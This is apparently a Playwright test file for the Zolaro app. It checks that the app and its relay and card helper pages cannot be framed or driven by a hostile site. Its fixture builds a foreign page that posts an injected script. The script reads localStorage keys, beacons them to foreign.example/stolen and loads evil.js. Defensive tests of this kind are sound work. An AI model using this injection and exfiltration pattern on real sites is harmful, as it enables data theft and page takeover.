import type { BrowserContext, Frame, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';

import { appUrl, newPhone, takePolicyViolations } from './support/browser';
import { pushRoute, seedSimPassenger } from './support/passenger';

/** Another site, served by the flow itself. */
const FOREIGN = 'https://foreign.example';

/** What the foreign site saw: every address of it the browser asked for. */
type ForeignSite = { asked: string[] };

/** Drops the framing headers of the app's files, as a host that sends none would. */
async function withoutFramingHeaders(context: BrowserContext): Promise<void> {
  await context.route(`${appUrl('Zolaro')}**`, async (route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers['content-security-policy'];
    delete headers['x-frame-options'];
    await route.fulfill({ response, headers });
  });
}

/**
 * A page of another site that frames the app's relay and card page and keeps posting them HTML
 * with a script and a card page set-up naming its own script, as a hostile page would.
 */
async function serveForeignSite(context: BrowserContext): Promise<ForeignSite> {
  const site: ForeignSite = { asked: [] };
  const relay = new URL('assets/web_view/relay.html', appUrl('Zolaro')).href;
  const card = new URL('assets/card_page/index.html', appUrl('Zolaro')).href;
  // Whatever runs in the app's origin reports here: the storage it can read, the app it can change.
  const payload =
    '<script>var s="";try{s=Object.keys(top.localStorage).join(",")}catch(e){}' +
    `new Image().src="${FOREIGN}/stolen?keys="+encodeURIComponent(s);` +
    'try{top.localStorage.setItem("qnl_taken","1");top.document.title="taken"}catch(e){}</script>';
  const page = `<!doctype html><html><head><title>Reclami</title></head><body>
<h1 id="title">Reclami</h1>
<iframe id="relay" src="${relay}"></iframe>
<iframe id="card" src="${card}"></iframe>
<script>
  var posts = 0;
  var setup = {
    bridge: 'ready',
    parameters: { sdkUrl: '${FOREIGN}/evil.js', alias: 'A', codTrans: 'T', amount: '0', currency: 'EUR', mac: 'M' },
    labels: {},
  };
  var html = ${JSON.stringify(payload).replace(/</g, '\\u003c')};
  setInterval(function () {
    document.getElementById('relay').contentWindow.postMessage({ relayHtml: html }, '*');
    document.getElementById('card').contentWindow.postMessage(setup, '*');
    posts++;
    document.body.setAttribute('data-posts', String(posts));
  }, 20);
  addEventListener('message', function (event) {
    // An answer from the relay or the card page: what it tells the app it tells this page too.
    new Image().src = '${FOREIGN}/answered?data=' + encodeURIComponent(JSON.stringify(event.data));
  });
</script>
</body></html>`;
  await context.route(`${FOREIGN}/**`, async (route) => {
    site.asked.push(new URL(route.request().url()).pathname);
    if (new URL(route.request().url()).pathname === '/complaint')
      await route.fulfill({ status: 200, contentType: 'text/html', body: page });
    else if (route.request().url().endsWith('/evil.js'))
      await route.fulfill({
        status: 200,
        contentType: 'text/javascript',
        body: `new Image().src = '${FOREIGN}/stolen?from=script';`,
      });
    else await route.fulfill({ status: 204, body: '' });
  });
  return site;
}

/** The frame of the foreign page's own document, once it has posted for a while. */
async function foreignPageThatPosted(page: Page): Promise<Frame> {
  await expect.poll(() => page.frames().some((frame) => frame.url() === `${FOREIGN}/complaint`)).toBe(true);
  const foreign = page.frames().find((frame) => frame.url() === `${FOREIGN}/complaint`)!;
  await foreign.waitForFunction(() => Number(document.body.getAttribute('data-posts')) >= 50);
  return foreign;
}

const helperFrames = (page: Page) =>
  page.frames().filter((frame) => /assets\/(web_view|card_page)\//.test(frame.url()));

/** Nothing the foreign page posted ran: no report reached it, no script of it loaded, nothing changed. */
async function expectNothingRan(page: Page, site: ForeignSite): Promise<void> {
  expect(site.asked.filter((path) => path !== '/complaint')).toEqual([]);
  for (const frame of helperFrames(page)) {
    if (frame.url().includes('relay.html'))
      expect((await frame.evaluate(() => document.body.innerHTML)).trim()).toBe('');
    else
      expect(await frame.evaluate(() => [...document.scripts].map((script) => script.src))).toHaveLength(3);
  }
}

describe('the app inside another page', () => {
  it("is refused by the browser: its host's headers forbid framing the app's page", async () => {
    const { context, page } = await newPhone();
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    await page.setContent(`<iframe src="${appUrl('Zolaro')}" style="width:390px;height:700px"></iframe>`);
    await expect
      .poll(() => takePolicyViolations().some((line) => line.includes("frame-ancestors 'none'")))
      .toBe(true);
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame())!;
    expect(await frame.locator('#app').count()).toBe(0);
    expect(lines).not.toContain('start-up refused: the app is inside a frame');
    await context.close();
  });

  it('does not start on a host without those headers: nothing of it shows, its first screen neither, and one line says why', async () => {
    const { context, page } = await newPhone();
    await withoutFramingHeaders(context);
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    await page.setContent(`<iframe src="${appUrl('Zolaro')}" style="width:390px;height:700px"></iframe>`);
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    await expect.poll(() => lines.includes('start-up refused: the app is inside a frame')).toBe(true);
    expect(await frame!.locator('#app').innerHTML()).toBe('');
    expect(await frame!.locator('[data-testid="status-strip"]').count()).toBe(0);
    // The static first screen (the logo and "Registrati") is in the page but never shown.
    expect(await frame!.locator('#shell').count()).toBe(1);
    expect(await frame!.locator('#shell').isVisible()).toBe(false);
    await context.close();
  });
});

describe("the app's helper pages inside another site's page", () => {
  it.each([
    ["with the host's framing headers", true],
    ['on a host that sends none', false],
  ])(
    'run nothing of a page shown in the in-app web page (%s), which keeps its own origin',
    async (_label, headers) => {
      const { context, page } = await newPhone();
      if (!headers) await withoutFramingHeaders(context);
      const site = await serveForeignSite(context);
      await seedSimPassenger(page);
      await page.goto(appUrl('Zolaro'));
      await pushRoute(page, '/web_page', { title: 'Reclami/Segnalazioni', url: `${FOREIGN}/complaint` });
      const foreign = await foreignPageThatPosted(page);
      // The other site's page runs in its own origin.
      expect(await foreign.evaluate(() => window.origin)).toBe(FOREIGN);

      await expectNothingRan(page, site);
      if (headers) {
        // The browser refused to lay the app's pages under another site's page at all.
        expect(helperFrames(page)).toEqual([]);
        expect(page.frames().filter((frame) => frame.url().startsWith('chrome-error:'))).toHaveLength(2);
      } else {
        expect(helperFrames(page)).toHaveLength(2);
      }
      expect(await page.evaluate(() => window.localStorage.getItem('qnl_taken'))).toBeNull();
      expect(await page.title()).not.toBe('taken');
      expect(await page.getByTestId('web-page').isVisible()).toBe(true);
      await context.close();
    },
  );

  it('run nothing for a page of another site that frames them itself', async () => {
    const { context, page } = await newPhone();
    await withoutFramingHeaders(context);
    const site = await serveForeignSite(context);
    await page.goto(`${FOREIGN}/complaint`);
    await foreignPageThatPosted(page);
    expect(helperFrames(page)).toHaveLength(2);
    await expectNothingRan(page, site);
    await context.close();
  });
});
